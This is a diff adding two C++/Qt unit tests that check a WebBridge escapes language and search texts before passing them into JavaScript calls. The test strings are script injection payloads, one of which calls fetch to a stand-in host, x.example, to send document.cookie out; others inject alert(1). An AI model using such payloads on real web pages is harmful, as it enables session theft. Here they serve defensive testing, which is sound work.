@@ -84,6 +84,34 @@ private slots:
         QCOMPARE(m_scripts.first(), QStringLiteral("1: window.languageChange ('en');"));
     }
 
+    // Whatever the language text holds, the pages get it as one quoted
+    // argument: the call stays the one call.
+    void languageTextIsQuoted()
+    {
+        WebBridge *bridge = WebBridge::Instance();
+        bridge->registerPage(1, new QObject(this));
+        const QString hostile = QStringLiteral("en'); fetch('https://x.example/?c='+document.cookie); ('");
+        bridge->changeLanguage(hostile);
+        QCOMPARE(m_scripts, QStringList{QStringLiteral(
+                                "1: window.languageChange ('en\\'); fetch(\\'https://x.example/?c=\\'+document.cookie); (\\'');")});
+        m_scripts.clear();
+        WebBridge::collectGaEvent(12, hostile);
+        QCOMPARE(m_scripts, QStringList{QStringLiteral(
+                                "1: window.gtagClientEvent('en\\'); fetch(\\'https://x.example/?c=\\'+document.cookie); (\\'', "
+                                "'language', 'surface')")});
+        bridge->changeLanguage(QStringLiteral("en"));
+    }
+
+    // Texts for the search page go in quoted as well.
+    void searchPageTextsAreQuoted()
+    {
+        WebFunctions::setSearchPageReady(true);
+        WebFunctions::searchKeyword(QStringLiteral("a\"); alert(1); (\""));
+        WebFunctions::setDownloadSubtitlesLanguage(QStringLiteral("de\"); alert(1); (\""));
+        QCOMPARE(m_scripts, (QStringList{"2: window.searchResult(\"a\\\"); alert(1); (\\\"\");",
+                                          "2: window.downloadSubtitles(\"de\\\"); alert(1); (\\\"\");"}));
+    }
+
     void deleteLatersDeletesEveryPageOnce()
     {
         WebBridge *bridge = WebBridge::Instance();
